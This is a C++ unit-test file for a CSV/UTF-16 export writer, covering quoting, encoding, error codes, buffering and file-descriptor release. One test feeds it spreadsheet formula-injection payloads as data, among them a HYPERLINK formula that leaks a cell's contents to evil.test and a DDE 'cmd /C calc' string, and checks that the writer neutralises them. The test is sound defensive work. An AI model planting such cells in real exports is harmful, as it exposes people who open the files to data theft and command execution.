// The export writer bound as the console binds it ("GetImp" of HVKExportProc.dll, a new
// object per export), writing real files in a temporary folder.
#include <gtest/gtest.h>

#include <fcntl.h>
#include <signal.h>
#include <sys/resource.h>
#include <limits.h>
#include <sys/stat.h>
#include <unistd.h>

#include <cerrno>
#include <dirent.h>
#include <fstream>
#include <iterator>
#include <sstream>
#include <string>
#include <utility>
#include <vector>

#include "IExportProc.h"
#include "KstString.h"
#include "hvkos/DataFolder.h"
#include "hvktest/DataRootEnvironment.h"
#include "hvktest/ObjectRef.h"
#include "hvktest/TempFolder.h"
#include "../src/ExportProc.h"

namespace {

// Registered while statics are initialised, since an environment has to be added before the tests
// run. The test framework owns and deletes the object; the variable exists only to make the call
// happen.
const auto* g_root = ::testing::AddGlobalTestEnvironment(new hvktest::DataRootEnvironment("hvk-export-"));

using Writer = hvktest::Ref<IExportProc>;

Writer NewWriter() { return hvktest::LoadRef<IExportProc>(HVK_EXPORT_MODULE, "GetImp"); }

std::u16string Wide(const std::string& utf8) { return Utf8ToUtf16(utf8); }

// A file that cannot be opened reads as an empty string, so a comparison with "" does not prove
// that the file exists.
std::string Bytes(const std::string& path)
{
    std::ifstream in(path, std::ios::binary);
    return std::string(std::istreambuf_iterator<char>(in), std::istreambuf_iterator<char>());
}

bool Exists(const std::string& path)
{
    struct stat st;
    return stat(path.c_str(), &st) == 0;
}

// UTF-16LE bytes of an ASCII text.
std::string Le(const std::string& ascii)
{
    // Each character gets a zero high byte, which is right only below 0x80; the tests spell other
    // characters out as bytes.
    std::string out;
    for (char c : ascii) {
        out.push_back(c);
        out.push_back('\0');
    }
    return out;
}

// Lines of this process's log that contain text.
int LogLinesWith(const std::string& text)
{
    char exe[PATH_MAX];
    // readlink adds no terminator, so one byte of the array is kept back for it.
    const ssize_t n = readlink("/proc/self/exe", exe, sizeof exe - 1);
    if (n <= 0) return -1;
    exe[n] = '\0';
    const std::string name = std::string(exe).substr(std::string(exe).rfind('/') + 1);
    // The log is found by program name and process id, so the count covers everything this process
    // has logged so far, earlier tests included. A log that does not exist yet gives 0, while -1
    // means the program's name could not be read.
    std::istringstream in(Bytes(hvkos::LogFolder() + "/" + name + "." + std::to_string(getpid()) + ".log"));
    int count = 0;
    for (std::string line; std::getline(in, line);) {
        // A plain substring match: a searched text ending in ",2" also counts lines ending in
        // ",21" or ",28". Callers have to allow for that.
        count += line.find(text) != std::string::npos;
    }
    return count;
}

// Descriptors of this process open on path.
int OpenDescriptorsOn(const std::string& path)
{
    char resolved[PATH_MAX];
    // The links under /proc/self/fd show resolved paths, so the path is resolved before comparing.
    // This needs an existing file: -1 means it could not be resolved, which differs from 0
    // descriptors on a file that is there.
    if (!realpath(path.c_str(), resolved)) return -1;
    int count = 0;
    DIR* dir = opendir("/proc/self/fd");
    if (!dir) return -1;
    while (dirent* e = readdir(dir)) {
        char target[PATH_MAX];
        const std::string link = std::string("/proc/self/fd/") + e->d_name;
        // Fails for "." and "..", which are no links and so are passed over. The descriptor that
        // opendir itself holds is listed too, but leads to the listed folder and not to path.
        const ssize_t n = readlink(link.c_str(), target, sizeof target - 1);
        if (n > 0) {
            target[n] = '\0';
            count += std::string(target) == resolved;
        }
    }
    closedir(dir);
    return count;
}

// Writes rows (each a list of fields followed by a new line) and expects every call to pass.
void WriteRows(IExportProc* writer, const std::vector<std::vector<std::u16string>>& rows)
{
    // Starts at -1 so that the first call has to store the 0 that is checked. A failed ASSERT
    // leaves only this helper, and the calling test goes on.
    int32_t lastError = -1;
    for (const auto& row : rows) {
        for (const auto& field : row) {
            ASSERT_EQ(writer->WriteString(field.c_str(), &lastError), 0u);
            ASSERT_EQ(lastError, 0);
        }
        ASSERT_EQ(writer->WriteNewLine(&lastError), 0u);
        ASSERT_EQ(lastError, 0);
    }
}

}  // namespace

// Each case writes its rows through a new writer and compares the whole file with literal bytes,
// which pins down separators, quoting, row ends and encoding together.
TEST(ExportWriter, FilesOfBothModesByteForByte)
{
    hvktest::TempFolder folder;
    const std::vector<std::vector<std::u16string>> rows = {{u"ab", u"c\"d", u""}, {u"x"}};
    struct Case {
        const char* label;
        int32_t mode;
        std::vector<std::vector<std::u16string>> rows;
        std::string bytes;
    };
    // The literal is split before "b" because b is a hexadecimal digit and would otherwise be
    // taken into the \xBD escape. The u"a\xD800" u"b" input below is split for the same reason.
    const std::string lone = "a\xEF\xBF\xBD" "b";  // U+FFFD in place of the unpaired surrogate
    // Expected texts with zero bytes are built with an explicit length, as a plain C string would
    // end at the first zero. The single unit D800 in mode 1 gives 12 bytes: FF FE, then 22 00, 00
    // D8, 22 00, 0D 00 and 0A 00.
    const std::vector<Case> cases = {
        {"mode 0", 0, rows, "\"ab\",\"c\"\"d\",\"\"\r\n\"x\"\r\n"},
        {"mode 1", 1, rows,
         std::string("\xFF\xFE", 2) + Le("\"ab\"\t\"c\"\"d\"\t\"\"\r\n\"x\"\r\n")},
        {"mode 0, beyond ASCII", 0, {{Wide("Zürich 東京 \xF0\x9F\x98\x80")}},
         "\"Z\xC3\xBCrich \xE6\x9D\xB1\xE4\xBA\xAC \xF0\x9F\x98\x80\"\r\n"},
        {"mode 0, unpaired surrogates", 0, {{std::u16string(u"a\xD800" u"b"), std::u16string(u"\xDC00")}},
         "\"" + lone + "\",\"\xEF\xBF\xBD\"\r\n"},
        {"mode 1 keeps the units as they are", 1, {{std::u16string(u"\xD800")}},
         std::string("\xFF\xFE\"\0\x00\xD8\"\0\r\0\n\0", 12)},
        {"separators and line breaks inside a field", 0, {{u"a,b\tc\r\nd"}}, "\"a,b\tc\r\nd\"\r\n"},
        {"no row", 1, {}, std::string("\xFF\xFE", 2)},
    };
    int n = 0;
    for (const Case& c : cases) {
        SCOPED_TRACE(c.label);
        const std::string path = folder.File("out" + std::to_string(n++) + ".csv");
        Writer writer = NewWriter();
        ASSERT_TRUE(writer);
        // A value that no successful call leaves, so the 0 checked after Init must have been
        // stored by Init.
        int32_t lastError = -1;
        ASSERT_EQ(writer->Init(Wide(path).c_str(), c.mode, &lastError), 0u);
        EXPECT_EQ(lastError, 0);
        WriteRows(writer.get(), c.rows);
        EXPECT_EQ(writer->Close(), 0u);
        EXPECT_EQ(Bytes(path), c.bytes);
    }

    // An existing file is replaced.
    const std::string path = folder.File("out0.csv");
    // out0.csv holds the 21 bytes of the first case and the new row has only 7, so bytes left over
    // from the old content would show in the comparison.
    Writer writer = NewWriter();
    int32_t lastError = -1;
    ASSERT_EQ(writer->Init(Wide(path).c_str(), 0, &lastError), 0u);
    WriteRows(writer.get(), {{u"new"}});
    writer->Close();
    EXPECT_EQ(Bytes(path), "\"new\"\r\n");
}

// The cells of a file as a spreadsheet's CSV reader takes them (RFC 4180 quoting; the
// separator of the mode). Mode 1 files are read as UTF-16LE after their byte-order mark.
std::vector<std::vector<std::u16string>> ReadCells(const std::string& bytes, int32_t mode)
{
    std::u16string text;
    if (mode == 1) {
        // Starts behind the two bytes of the mark and joins low and high byte. The casts to
        // uint8_t keep a byte such as 0xD8 from being sign-extended and spoiling the other half.
        for (size_t i = 2; i + 1 < bytes.size(); i += 2)
            text.push_back(static_cast<char16_t>(static_cast<uint8_t>(bytes[i]) | static_cast<uint8_t>(bytes[i + 1]) << 8));
    } else {
        text = Utf8ToUtf16(bytes);
    }
    const char16_t separator = mode == 1 ? u'\t' : u',';
    // There is always an open last row that cells are added to; a row end closes it by adding the
    // next one.
    std::vector<std::vector<std::u16string>> rows(1);
    std::u16string cell;
    // quoted is true between an opening and a closing quote, where separators and line breaks are
    // plain text. cellStarted remembers that a cell was opened even if it is empty, so a final ""
    // without a row end is still counted.
    bool quoted = false, cellStarted = false;
    for (size_t i = 0; i < text.size(); ++i) {
        const char16_t c = text[i];
        if (quoted) {
            // Two quotes inside a quoted cell stand for one, and the second is skipped. For "c""d"
            // the cell becomes c"d, and only the last quote, with no other behind it, closes the
            // cell.
            if (c == u'"' && i + 1 < text.size() && text[i + 1] == u'"') {
                cell.push_back(u'"');
                ++i;
            } else if (c == u'"') {
                quoted = false;
            } else {
                cell.push_back(c);
            }
        } else if (c == u'"') {
            quoted = true;
            cellStarted = true;
        } else if (c == separator) {
            rows.back().push_back(cell);
            cell.clear();
        } else if (c == u'\r' && i + 1 < text.size() && text[i + 1] == u'\n') {
            // Only CR followed by LF outside quotes ends a row; either of them alone is kept as
            // cell text.
            rows.back().push_back(cell);
            cell.clear();
            cellStarted = false;
            rows.emplace_back();
            ++i;
        } else {
            cell.push_back(c);
            cellStarted = true;
        }
    }
    if (cellStarted || !cell.empty())
        rows.back().push_back(cell);
    // The row opened by the last row end never got a cell and is dropped, so a file of two ended
    // rows gives two rows and an empty file gives none.
    if (rows.back().empty())
        rows.pop_back();
    return rows;
}

// Writes every text of the table in one row, reads the file back with ReadCells and compares cell
// by cell. A text that broke out of its quotes would change the number of cells or rows, and a
// missing or needless apostrophe would change the cell itself.
TEST(ExportWriter, HostileCellsReadBackAsTheTextsTheyAre)
{
    // Texts a managed computer may put into a log or a computer list, and whether the cell
    // gets an apostrophe in front.
    const std::vector<std::pair<std::u16string, bool>> table = {
        {u"x\"\t=7*6\t\"y", false},
        {u"=HYPERLINK(\"http://evil.test/?\"&A1,\"click\")", true},
        {u"+cmd|' /C calc'!A0", true},
        {u"@SUM(1,1)", true},
        {u"-2+3", true},
        {u"\t=1+2", true},
        {u"\r=1+2", true},
        {u"\n=1+2", true},
        // Spaces before the sign, and the full-width signs, are read as a formula too.
        {u" =1+1", true},
        {u"   +1+1", true},
        {u"\u3000=1+1", true},
        {u"\u00A0=1+1", true},
        {u"\u00A0 \u00A0-1+1", true},
        {u"\u00A0plain", false},
        {u"\uFF1D1+1", true},
        {u"\uFF0B1+1", true},
        {u"\uFF0D1+1", true},
        {u"\uFF20SUM(1,1)", true},
        {u" plain", false},
        {u"  ", false},
        {u"c\"d", false},
        {u"plain, with comma", false},
        {u"", false},
        {u"'already quoted", false},
        {u"a=b", false},
        {u"-", false},
        {u"\uFF1D", false},
    };
    // Keeps the order of the table, so index i means the same text in the written row, the cells
    // read back and the expectation.
    std::vector<std::u16string> hostile;
    for (const auto& row : table) {
        hostile.push_back(row.first);
    }
    hvktest::TempFolder folder;
    for (int32_t mode : {0, 1}) {
        SCOPED_TRACE(mode);
        const std::string path = folder.File("hostile" + std::to_string(mode));
        Writer writer = NewWriter();
        ASSERT_TRUE(writer);
        int32_t lastError = -1;
        ASSERT_EQ(writer->Init(Wide(path).c_str(), mode, &lastError), 0u);
        // The second row shows that the reader is back outside any quotes after the hostile cells
        // and that their line breaks did not end the row early.
        WriteRows(writer.get(), {hostile, {u"after"}});
        ASSERT_EQ(writer->Close(), 0u);
        const auto rows = ReadCells(Bytes(path), mode);
        ASSERT_EQ(rows.size(), 2u);
        ASSERT_EQ(rows[0].size(), hostile.size());
        for (size_t i = 0; i < hostile.size(); ++i) {
            // Quotes need no allowance here, as ReadCells has already undone the doubling; the
            // apostrophe is the one permitted difference.
            const std::u16string& text = table[i].first;
            EXPECT_EQ(rows[0][i], table[i].second ? u"'" + text : text) << i;
        }
        EXPECT_EQ(rows[1], std::vector<std::u16string>{u"after"});
    }
}

// Takes one writer through its states in order: no file, refused modes, open, opened a second
// time, closed and opened again. The log counts depend on this order.
TEST(ExportWriter, RefusedStatesAndModesTouchNoFile)
{
    hvktest::TempFolder folder;
    const std::string first = folder.File("first.csv"), second = folder.File("second.csv");
    Writer writer = NewWriter();
    ASSERT_TRUE(writer);
    int32_t lastError = -1;

    // Before Init: nothing to write into, each refusal logged once.
    EXPECT_EQ(writer->WriteString(u"x", &lastError), EXPORT_E_STRING_NO_FILE);
    // Refusals for a wrong state have no system error behind them, so lastError becomes 0 although
    // the call fails.
    EXPECT_EQ(lastError, 0);
    lastError = -1;
    EXPECT_EQ(writer->WriteNewLine(&lastError), EXPORT_E_NEWLINE_NO_FILE);
    EXPECT_EQ(lastError, 0);
    lastError = -1;
    EXPECT_EQ(writer->Flush(&lastError), EXPORT_E_FLUSH_NO_FILE);
    EXPECT_EQ(lastError, 0);
    // Closing a writer without a file is no failure and logs nothing, so the Flush count below
    // stays at 1.
    EXPECT_EQ(writer->Close(), 0u);
    // An exact count over the whole process's log. The next test also causes code 0x560006, so
    // this one has to run before it.
    EXPECT_EQ(LogLinesWith("[HVKExportProc]WriteString failure,0x560006,0"), 1);
    EXPECT_EQ(LogLinesWith("[HVKExportProc]WriteNewLine failure,0x680006,0"), 1);
    EXPECT_EQ(LogLinesWith("[HVKExportProc]Flush failure,0xb00006,0"), 1);

    // Modes other than 0 and 1: no file.
    for (int32_t mode : {2, -1}) {
        lastError = -1;
        // The mode is checked before the path is opened, so the refusal cannot leave an empty file
        // behind.
        EXPECT_EQ(writer->Init(Wide(first).c_str(), mode, &lastError), EXPORT_E_INIT_ARGS);
        EXPECT_EQ(lastError, 0);
        EXPECT_FALSE(Exists(first));
    }
    // One line for each of the two modes. It has to be checked here, because the refused second
    // Init below logs the same text a third time.
    EXPECT_EQ(LogLinesWith("[HVKExportProc]Init failure,0x1d0002,0"), 2);

    // Init twice: the second is refused and the first file stays open and written.
    ASSERT_EQ(writer->Init(Wide(first).c_str(), 0, &lastError), 0u);
    WriteRows(writer.get(), {{u"a"}});
    lastError = -1;
    // A different path and mode are given on purpose: if the refused call changed either, the next
    // row would land in the second file or come out as UTF-16.
    EXPECT_EQ(writer->Init(Wide(second).c_str(), 1, &lastError), EXPORT_E_INIT_ARGS);
    EXPECT_EQ(lastError, 0);
    EXPECT_FALSE(Exists(second));
    WriteRows(writer.get(), {{u"b", u"c"}});
    ASSERT_EQ(writer->Flush(&lastError), 0u);
    EXPECT_EQ(Bytes(first), "\"a\"\r\n\"b\",\"c\"\r\n") << "still mode 0, still the first file";

    // After Close a new file may be opened; a null text is refused without a field.
    writer->Close();
    ASSERT_EQ(writer->Init(Wide(second).c_str(), 1, &lastError), 0u);
    // The refused text must not use up the start of the row: the "z" written next has no tab in
    // front of it in the expected bytes.
    EXPECT_EQ(writer->WriteString(nullptr, &lastError), EXPORT_E_NO_TEXT);
    WriteRows(writer.get(), {{u"z"}});
    writer->Close();
    EXPECT_EQ(Bytes(second), std::string("\xFF\xFE", 2) + Le("\"z\"\r\n"));
    EXPECT_EQ(Bytes(first), "\"a\"\r\n\"b\",\"c\"\r\n");
}

// Checks which system error reaches the caller when opening or writing fails, and that each
// failure is logged. /dev/full can be opened for writing, but every write to it fails with ENOSPC.
TEST(ExportWriter, SystemErrorsOfFilesThatCannotBeWritten)
{
    hvktest::TempFolder folder;
    int32_t lastError = -1;
    {
        // Mode 0 writes nothing at Init and a short row is held: the flush meets the full
        // device, and every call after it answers the same error.
        Writer writer = NewWriter();
        ASSERT_EQ(writer->Init(u"/dev/full", 0, &lastError), 0u);
        WriteRows(writer.get(), {{u"ab"}});
        EXPECT_EQ(writer->Flush(&lastError), EXPORT_E_WRITE);
        EXPECT_EQ(lastError, ENOSPC);
        lastError = -1;
        // Nothing is written by this call. It answers the error kept from the failed Flush, and
        // lastError is set to -1 before it to show that the error is stored again.
        EXPECT_EQ(writer->WriteString(u"cd", &lastError), EXPORT_E_WRITE);
        EXPECT_EQ(lastError, ENOSPC);
        lastError = -1;
        EXPECT_EQ(writer->WriteNewLine(&lastError), EXPORT_E_WRITE);
        EXPECT_EQ(lastError, ENOSPC);
        EXPECT_EQ(writer->Close(), EXPORT_E_WRITE) << "the rows held were lost";
        const std::string error = std::to_string(ENOSPC);
        // Two lines, because Flush and Close report a failed write through the same log text.
        EXPECT_EQ(LogLinesWith("[HVKExportProc]Flush failure,0x9d0001," + error), 2);
        EXPECT_EQ(LogLinesWith("[HVKExportProc]WriteString failure,0x9d0001," + error), 1);
        EXPECT_EQ(LogLinesWith("[HVKExportProc]WriteNewLine failure,0x9d0001," + error), 1);
    }
    {
        // Mode 1's byte-order mark fails Init, which then holds no file.
        Writer writer = NewWriter();
        EXPECT_EQ(writer->Init(u"/dev/full", 1, &lastError), EXPORT_E_CREATE);
        EXPECT_EQ(lastError, ENOSPC);
        // The no-file code and not the write code: a failed Init closes its descriptor and does
        // not keep the error in the writer.
        EXPECT_EQ(writer->WriteString(u"ab", &lastError), EXPORT_E_STRING_NO_FILE);
    }

    struct Case {
        const char* label;
        std::u16string path;
        // A separate flag, because c_str() of an empty string is a pointer to a terminator and
        // never null.
        bool nullPath;
        int error;
    };
    // The first case names a folder that does not exist, and opening with O_CREAT creates files
    // but no folders. The second opens an existing folder for writing, which the system refuses.
    const std::vector<Case> cases = {
        {"missing folder", Wide(folder.File("missing/Log.csv")), false, ENOENT},
        {"a folder", Wide(folder.Path()), false, EISDIR},
        {"null path", u"", true, ENOENT},
        {"another system's share", u"\\\\server\\share\\x.csv", false, ENOENT},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.label);
        Writer writer = NewWriter();
        const std::string line = "[HVKExportProc]Init failure,0x210001," + std::to_string(c.error);
        // Compared before and after instead of with a fixed number: several cases share ENOENT,
        // and the text ending in its value 2 also matches the lines logged for EISDIR (21) and
        // ENOSPC (28).
        const int before = LogLinesWith(line);
        lastError = -1;
        EXPECT_EQ(writer->Init(c.nullPath ? nullptr : c.path.c_str(), 1, &lastError), EXPORT_E_CREATE);
        EXPECT_EQ(lastError, c.error);
        EXPECT_EQ(LogLinesWith(line), before + 1) << "logged once";
    }
}

// The rows are held and written whole at the row end that passes the buffer's size, so a
// large export makes a few writes; a write that fails there (a file past the process's file
// size limit) is answered by that row end with its system error, and by every call after it.
TEST(ExportWriter, RowsAreWrittenWholeOnceEnoughAreHeld)
{
    hvktest::TempFolder folder;
    const std::string path = folder.File("Log.csv");
    const std::u16string field(1000, u'x');
    const std::string row = "\"" + std::string(1000, 'x') + "\"\r\n";
    // Rounds up to the first row count that reaches the limit. A row is 1000 characters, two
    // quotes and CR LF, 1004 bytes, so 262144 bytes need 262 rows: 261 rows are 262044 bytes and
    // 262 rows are 263048.
    const size_t rowsBeforeFlush = (kExportFlushBytes + row.size() - 1) / row.size();
    int32_t lastError = -1;
    {
        Writer writer = NewWriter();
        ASSERT_EQ(writer->Init(Wide(path).c_str(), 0, &lastError), 0u);
        // Starts at 1 and so writes 261 whole rows, one short of the count that reaches the limit.
        for (size_t i = 1; i < rowsBeforeFlush; ++i) {
            WriteRows(writer.get(), {{field}});
        }
        // With this field 263046 bytes are held, already more than the limit, yet the file must
        // still be empty: a field never causes a write, only the row end does.
        ASSERT_EQ(writer->WriteString(field.c_str(), &lastError), 0u);
        EXPECT_EQ(Bytes(path), "") << "nothing written before the buffer is full";
        ASSERT_EQ(writer->WriteNewLine(&lastError), 0u);
        EXPECT_EQ(Bytes(path).size(), rowsBeforeFlush * row.size()) << "the rows held, whole";
        WriteRows(writer.get(), {{u"last"}});
        ASSERT_EQ(writer->Flush(&lastError), 0u);
        // The 8 more bytes are the row "last": four letters, two quotes and CR LF.
        EXPECT_EQ(Bytes(path).size(), rowsBeforeFlush * row.size() + 8);
        EXPECT_EQ(writer->Close(), 0u);
    }

    // A file that may not grow past 64 KiB.
    struct sigaction ignore {}, previous{};
    // The default action of SIGXFSZ ends the process. With the signal ignored, the write past the
    // limit returns EFBIG instead.
    ignore.sa_handler = SIG_IGN;
    ASSERT_EQ(sigaction(SIGXFSZ, &ignore, &previous), 0);
    rlimit limit{}, saved{};
    ASSERT_EQ(getrlimit(RLIMIT_FSIZE, &saved), 0);
    limit = saved;
    // Only the soft limit is lowered. The hard limit stays as it was, so the process may raise the
    // soft one again afterwards.
    limit.rlim_cur = 64 * 1024;
    ASSERT_EQ(setrlimit(RLIMIT_FSIZE, &limit), 0);
    RESULT64 failed = 0;
    size_t rowsWritten = 0;
    {
        Writer writer = NewWriter();
        ASSERT_EQ(writer->Init(Wide(path).c_str(), 0, &lastError), 0u);
        // The bound of twice the expected rows ends the loop if no call ever fails, and the checks
        // below then report it.
        while (rowsWritten < 2 * rowsBeforeFlush && failed == 0) {
            failed = writer->WriteString(field.c_str(), &lastError);
            if (failed == 0) {
                failed = writer->WriteNewLine(&lastError);
            }
            rowsWritten += failed == 0;
        }
        // Kept aside because the Flush that follows stores its own value in lastError.
        const int rowEndError = lastError;
        lastError = -1;
        const RESULT64 after = writer->Flush(&lastError);
        // Both settings hold for the whole process, so they are put back before the checks, whose
        // output may go to a file as well.
        setrlimit(RLIMIT_FSIZE, &saved);
        sigaction(SIGXFSZ, &previous, nullptr);
        EXPECT_EQ(failed, EXPORT_E_WRITE);
        EXPECT_EQ(rowEndError, EFBIG);
        // 261 rows succeed, as they are only held. The row end of the 262nd makes the first write,
        // which gets at most 64 KiB into the file before it fails.
        EXPECT_EQ(rowsWritten, rowsBeforeFlush - 1) << "the row end that passed the buffer's size";
        EXPECT_EQ(after, EXPORT_E_WRITE);
        EXPECT_EQ(lastError, EFBIG);
    }
    setrlimit(RLIMIT_FSIZE, &saved);
    sigaction(SIGXFSZ, &previous, nullptr);
}

// To the system a backslash is an ordinary character in a file name, so such a path, if opened,
// would create an oddly named file in the working folder. The test moves into an empty folder to
// see that none appears.
TEST(ExportWriter, ShareNamesCreateNothingInTheWorkingFolder)
{
    hvktest::TempFolder folder;
    char previous[PATH_MAX];
    ASSERT_NE(getcwd(previous, sizeof previous), nullptr);
    ASSERT_EQ(chdir(folder.Path().c_str()), 0);
    Writer writer = NewWriter();
    int32_t lastError = -1;
    const RESULT64 r = writer->Init(u"\\\\server\\share\\x.csv", 0, &lastError);
    // Counted while the temporary folder is still the working one. The result is checked only
    // after the way back, so a failed check does not leave later tests in this folder.
    const int folderEntries = [&] {
        int n = 0;
        DIR* dir = opendir(".");
        while (dirent* e = readdir(dir)) n += std::string(e->d_name) != "." && std::string(e->d_name) != "..";
        closedir(dir);
        return n;
    }();
    ASSERT_EQ(chdir(previous), 0);
    EXPECT_EQ(r, EXPORT_E_CREATE);
    EXPECT_EQ(lastError, ENOENT);
    EXPECT_EQ(folderEntries, 0);
}

// Uses raw pointers and not the Writer holder, so that every AddRef and Release is made by the
// test itself and the moment of the last one is known.
TEST(ExportWriter, TheLastReleaseClosesTheFile)
{
    hvktest::TempFolder folder;
    const std::string path = folder.File("Log.csv");
    IExportProc* writer = static_cast<IExportProc*>(LoadImp(HVK_EXPORT_MODULE, "GetImp"));
    ASSERT_NE(writer, nullptr);
    IExportProc* other = static_cast<IExportProc*>(LoadImp(HVK_EXPORT_MODULE, "GetImp"));
    ASSERT_NE(other, nullptr);
    EXPECT_NE(other, writer) << "a new writer for every export";
    other->Release();

    int32_t lastError = -1;
    ASSERT_EQ(writer->Init(Wide(path).c_str(), 0, &lastError), 0u);
    WriteRows(writer, {{u"a"}});
    // The file has to be open exactly once here; otherwise the 0 after the last release would
    // prove nothing.
    EXPECT_EQ(OpenDescriptorsOn(path), 1);
    writer->AddRef();
    writer->Release();
    EXPECT_EQ(OpenDescriptorsOn(path), 1) << "another reference still holds it";
    writer->Release();
    // Neither Flush nor Close was called, so it is the destructor that closes the descriptor. A
    // result of 0 and not -1 also shows that the file is still there.
    EXPECT_EQ(OpenDescriptorsOn(path), 0);
    // The short row was only held in memory until the release, so finding it in the file proves
    // that the destructor writes the buffer before closing.
    EXPECT_EQ(Bytes(path), "\"a\"\r\n");
}
